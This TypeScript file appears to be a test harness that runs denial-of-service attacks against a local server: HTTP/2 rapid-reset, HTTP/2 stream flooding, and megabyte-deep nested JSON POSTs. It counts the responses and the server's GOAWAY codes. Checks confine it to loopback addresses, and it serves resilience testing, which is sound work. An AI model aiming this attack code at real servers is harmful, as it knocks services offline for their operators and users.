import { type ClientRequest, request } from 'node:http';
import { type ClientHttp2Session, connect, constants, type SecureClientSessionOptions } from 'node:http2';

/** An attack on the server, run in a process of its own so that its work does not delay the probe's timings. */
export interface AttackPlan {
  /**
   * `rapid-reset`: HTTP/2 streams opened and cancelled at once, batch after batch, on sessions opened again when
   * closed; `stream-flood`: HTTP/2 streams held in flight, as many as the server lets each session have;
   * `deep-body`: POSTs of a megabyte of nested JSON to a path that takes no body.
   */
  readonly kind: 'rapid-reset' | 'stream-flood' | 'deep-body';
  readonly url: string;
  /** PEM of the CA that signed the server's certificate (HTTP/2 only). */
  readonly ca?: string;
  readonly path: string;
  /** Source addresses, all 127.0.0.x. */
  readonly addresses: readonly string[];
  /** Sessions (HTTP/2) or requests at once (deep-body) per address. */
  readonly perAddress: number;
  readonly durationMs: number;
}

export interface AttackResult {
  /** Streams opened, or bodies sent. */
  readonly sent: number;
  readonly answered: number;
  readonly failed: number;
  /** Sessions the server closed, by the GOAWAY code it gave ('none' for a session ended without one). */
  readonly sessionsClosed: Readonly<Record<string, number>>;
}

const LOOPBACK_SOURCE = /^127\.\d{1,3}\.\d{1,3}\.\d{1,3}$/;
const BATCH = 1_000;
/** Streams one flood session keeps asking for at once, whatever the server allows. */
const FLOOD_STREAMS = 5_000;

async function http2Attack(plan: AttackPlan, until: number): Promise<AttackResult> {
  let sent = 0;
  let answered = 0;
  let failed = 0;
  const sessionsClosed: Record<string, number> = {};
  const open = (localAddress: string): ClientHttp2Session => {
    // Node's client passes the socket options on to the TLS connection.
    const options = { ca: plan.ca, localAddress } as SecureClientSessionOptions;
    const session = connect(plan.url, options);
    let goaway = 'none';
    session.on('error', () => {});
    session.on('goaway', (code) => {
      goaway = String(code);
    });
    session.once('close', () => {
      if (Date.now() < until) sessionsClosed[goaway] = (sessionsClosed[goaway] ?? 0) + 1;
    });
    return session;
  };
  const ask = (session: ClientHttp2Session) =>
    new Promise<void>((resolve) => {
      sent += 1;
      const stream = session.request({ ':path': plan.path, 'accept-encoding': 'br' });
      stream.on('error', () => {
        failed += 1;
        resolve();
      });
      stream.on('response', () => {
        answered += 1;
      });
      stream.resume();
      stream.once('close', () => resolve());
      stream.end();
    });
  const rapidReset = async (localAddress: string) => {
    let session = open(localAddress);
    while (Date.now() < until) {
      if (session.closed || session.destroyed) session = open(localAddress);
      const batch = [];
      for (let index = 0; index < BATCH && !session.destroyed; index += 1) {
        const stream = session.request({ ':path': plan.path });
        stream.on('error', () => {});
        batch.push(stream);
        sent += 1;
      }
      // Once their headers are on their way.
      await new Promise((resolve) => setImmediate(resolve));
      for (const stream of batch) stream.close(constants.NGHTTP2_CANCEL);
      await new Promise((resolve) => setTimeout(resolve, 10));
    }
    session.destroy();
  };
  const flood = async (localAddress: string) => {
    while (Date.now() < until) {
      const session = open(localAddress);
      // Streams still asked for at the end are not waited for.
      setTimeout(() => session.destroy(), Math.max(0, until - Date.now())).unref();
      const streams = async () => {
        while (Date.now() < until && !session.closed && !session.destroyed) await ask(session);
      };
      await Promise.all(Array.from({ length: FLOOD_STREAMS }, streams));
      session.destroy();
    }
  };
  const attack = plan.kind === 'rapid-reset' ? rapidReset : flood;
  await Promise.all(
    plan.addresses.flatMap((address) => Array.from({ length: plan.perAddress }, () => attack(address))),
  );
  return { sent, answered, failed, sessionsClosed };
}

/** `[` × half a megabyte, then as many `]`: valid JSON that costs a parser time and memory for each level. */
function deepJson(): Buffer {
  const half = 512 * 1024;
  return Buffer.concat([Buffer.alloc(half, '['), Buffer.alloc(half, ']')]);
}

async function deepBodyAttack(plan: AttackPlan, until: number): Promise<AttackResult> {
  const { hostname, port } = new URL(plan.url);
  const body = deepJson();
  let sent = 0;
  let answered = 0;
  let failed = 0;
  const pending = new Set<ClientRequest>();
  // Bodies still waiting for their answer at the end are not waited for.
  const end = setTimeout(
    () => {
      for (const outgoing of pending) outgoing.destroy();
    },
    Math.max(0, until - Date.now()),
  );
  const post = (localAddress: string) =>
    new Promise<void>((resolve) => {
      sent += 1;
      const outgoing = request(
        {
          host: hostname,
          port,
          path: plan.path,
          method: 'POST',
          localAddress,
          agent: false,
          headers: { 'content-type': 'application/json', 'content-length': body.length },
        },
        (response) => {
          answered += 1;
          response.resume();
          response.once('end', resolve);
          response.once('error', resolve);
        },
      );
      pending.add(outgoing);
      outgoing.once('close', () => {
        pending.delete(outgoing);
        resolve();
      });
      outgoing.once('error', () => {
        failed += 1;
        resolve();
      });
      outgoing.end(body);
    });
  const client = async (localAddress: string) => {
    while (Date.now() < until) await post(localAddress);
  };
  await Promise.all(
    plan.addresses.flatMap((address) => Array.from({ length: plan.perAddress }, () => client(address))),
  );
  clearTimeout(end);
  return { sent, answered, failed, sessionsClosed: {} };
}

if (process.send !== undefined) {
  const plan = JSON.parse(process.argv[2] ?? '{}') as AttackPlan;
  if (!plan.addresses.every((address) => LOOPBACK_SOURCE.test(address))) {
    throw new Error('The attack is sent from loopback addresses only.');
  }
  if (!/^https?:\/\/127\.0\.0\.1:\d+$/.test(plan.url)) throw new Error(`Loopback only, not ${plan.url}`);
  const until = Date.now() + plan.durationMs;
  const result = await (plan.kind === 'deep-body' ? deepBodyAttack(plan, until) : http2Attack(plan, until));
  process.send(result);
  process.disconnect();
}
